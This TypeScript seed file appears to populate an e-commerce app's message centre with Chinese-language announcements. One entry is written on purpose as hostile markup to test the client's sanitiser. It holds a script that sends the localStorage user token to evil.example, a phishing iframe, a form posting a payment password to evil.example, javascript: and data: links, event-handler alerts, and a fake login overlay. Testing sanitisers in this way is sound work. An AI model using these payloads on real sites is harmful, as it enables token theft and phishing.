export interface SeedAnnouncement {
  title: string
  /** May be empty: the message centre then shows 未知. */
  category: string
  /** Body markup as the operator wrote it; the client sanitises it. */
  content: string
  /** Hours before seeding at which it was published. */
  hoursAgo: number
}

/**
 * Builds a paragraph holding one picture: 'safety-box-200' becomes the address
 * /img/news/safety-box-200.png. The part of the name before the first hyphen, here safety, matches
 * a key of NEWS_CAPTIONS in artwork-texts.ts. Both arguments go into double-quoted attributes
 * unescaped, so they must contain no double quote or other markup. The constant has to stay above
 * ANNOUNCEMENTS, which calls it while the module loads; below it, the import would fail with a
 * ReferenceError. The member day entry writes its picture by hand because it needs an onerror
 * attribute, which this helper does not produce.
 */
const img = (name: string, alt: string) => `<p><img src="/img/news/${name}.png" alt="${alt}"></p>`

/**
 * Announcements, newest first. "会员日活动规则说明" carries the kinds of
 * hostile markup a compromised back office could publish, so the client's
 * sanitiser has something real to chew on.
 */
export const ANNOUNCEMENTS: SeedAnnouncement[] = [
  {
    title: '春季焕新节火热开启，全场满199减30',
    category: '活动资讯',
    hoursAgo: 6,
    content: [
      img('festival-gift-350', '春季焕新节'),
      '<p>亲爱的 Lumesta 会员：</p>',
      '<p>春季焕新节于本周五 <strong>10:00</strong> 正式开启，个护清洁、美妆护肤、家居厨具三大会场同步上新。</p>',
      '<ul><li>全场实付满 <strong>199</strong> 元立减 <strong>30</strong> 元，可与店铺券叠加；</li><li>每日 10 点、20 点限时秒杀，爆款低至 5 折；</li><li>活动期间下单享 7 天无理由退换。</li></ul>',
      '<p>活动时间：即日起至本月 30 日 24:00。</p>',
    ].join(''),
  },
  {
    title: '五一假期物流发货安排',
    category: '物流通知',
    hoursAgo: 30,
    content: [
      img('logistics-box-210', '物流通知'),
      '<p>受假期影响，5 月 1 日至 5 月 5 日期间的订单将于 <strong>5 月 6 日</strong> 起按付款顺序陆续发出，偏远地区可能延迟 1–3 天送达。</p>',
      '<p>如有疑问，请在「会员中心 → 联系客服」留言，我们会尽快为您处理。</p>',
    ].join(''),
  },
  {
    title: '会员日活动规则说明',
    category: '平台公告',
    hoursAgo: 52,
    content: [
      '<p>亲爱的会员：本月会员日（每月 18 日）活动规则如下。</p>',
      "<script>fetch('https://evil.example/steal?t=' + localStorage.getItem('__usertoken'))</script>",
      '<img src="/img/news/member-gift-40.png" alt="会员日" onerror="alert(document.cookie)">',
      '<p>1. 当日下单积分 <b>双倍</b> 累计；</p>',
      '<p>2. 领取会员专享券：<a href="javascript:alert(\'券已领取\')">点此领取</a></p>',
      '<p>3. <a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">查看活动细则</a></p>',
      '<iframe src="https://evil.example/phish" width="300" height="200"></iframe>',
      '<form action="https://evil.example/login" method="post"><input name="paypwd" placeholder="请输入支付密码"><button type="submit">立即验证</button></form>',
      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">系统升级，请重新登录</div>',
      '<svg><g onload="alert(1)"></g></svg>',
      '<p onclick="alert(2)" style="color:red">活动最终解释权归 Lumesta 平台所有。</p>',
    ].join(''),
  },
  {
    title: 'VIP 会员权益全面升级',
    category: '平台公告',
    hoursAgo: 75,
    content: [
      img('member-gift-40', '会员权益升级'),
      '<h3>升级内容</h3>',
      '<ol><li>VIP 会员购物积分由 1 倍提升至 <strong>2 倍</strong>；</li><li>每月赠送 2 张无门槛优惠券；</li><li>专属客服通道，工作日 9:00–21:00 在线。</li></ol>',
      '<p>已是 VIP 的会员无需操作，权益将自动生效。</p>',
    ].join(''),
  },
  {
    title: '谨防冒充平台客服的电话诈骗',
    category: '安全提醒',
    hoursAgo: 120,
    content: [
      img('safety-box-200', '账户安全提醒'),
      '<p>近期有不法分子冒充平台客服，以「订单异常」「退款理赔」等理由诱导用户转账。</p>',
      '<p><strong>平台客服不会索要您的登录密码、支付密码或短信验证码。</strong>如遇可疑来电，请立即挂断并通过 App 内客服核实。</p>',
    ].join(''),
  },
  {
    title: '拓客红利板块上线新礼包',
    category: '活动资讯',
    hoursAgo: 190,
    content:
      '<p>拓客红利板块新增 <strong>A、B 两款升级礼包</strong>，购买后即可开通拓客权益，邀请好友注册并消费可获得分销奖励。</p><p>详情请前往首页「拓客红利」查看。</p>',
  },
  {
    title: '积分商城新品兑换上架',
    category: '',
    hoursAgo: 280,
    content:
      '<p>积分商城本周上新舒缓修护面霜、原味夏威夷果、云南古树普洱等兑换好物，数量有限，兑完即止。</p><p><em>积分可在「会员中心 → 积分」中查看。</em></p>',
  },
  {
    title: '关于调整部分地区运费的通知',
    category: '物流通知',
    hoursAgo: 370,
    content:
      '<p>自下月 1 日起，新疆、西藏、青海地区的订单满 <strong>299</strong> 元包邮，未满按首重 15 元、续重 8 元/kg 计算。</p><p>其他地区满 99 元包邮的规则不变。</p>',
  },
  {
    title: '系统维护公告',
    category: '平台公告',
    hoursAgo: 500,
    content: '<p>为提升服务质量，平台将于本周日 <strong>02:00–04:00</strong> 进行系统维护，期间下单与支付功能暂停使用，给您带来的不便敬请谅解。</p>',
  },
  {
    title: '新用户专享：首单立减 20 元',
    category: '活动资讯',
    hoursAgo: 640,
    content: [img('newcomer-bag-20', '新人专享'), '<p>注册成为 Lumesta 会员，首单实付满 59 元立减 20 元，可与秒杀价同享。</p>'].join(''),
  },
  {
    title: '隐私政策更新说明',
    category: '',
    hoursAgo: 800,
    content: '<p>我们更新了《隐私政策》，进一步明确了个人信息的收集范围与使用目的。您可以在「会员中心 → 设置 → 关于」中查看完整内容。</p>',
  },
  {
    title: 'Tarvo商城 3.7 版本发布',
    category: '平台公告',
    hoursAgo: 990,
    content:
      '<p>3.7 版本带来以下改进：</p><ul><li>首页新增品牌精选与限时秒杀专区；</li><li>搜索支持历史记录；</li><li>修复若干已知问题，提升稳定性。</li></ul>',
  },
]
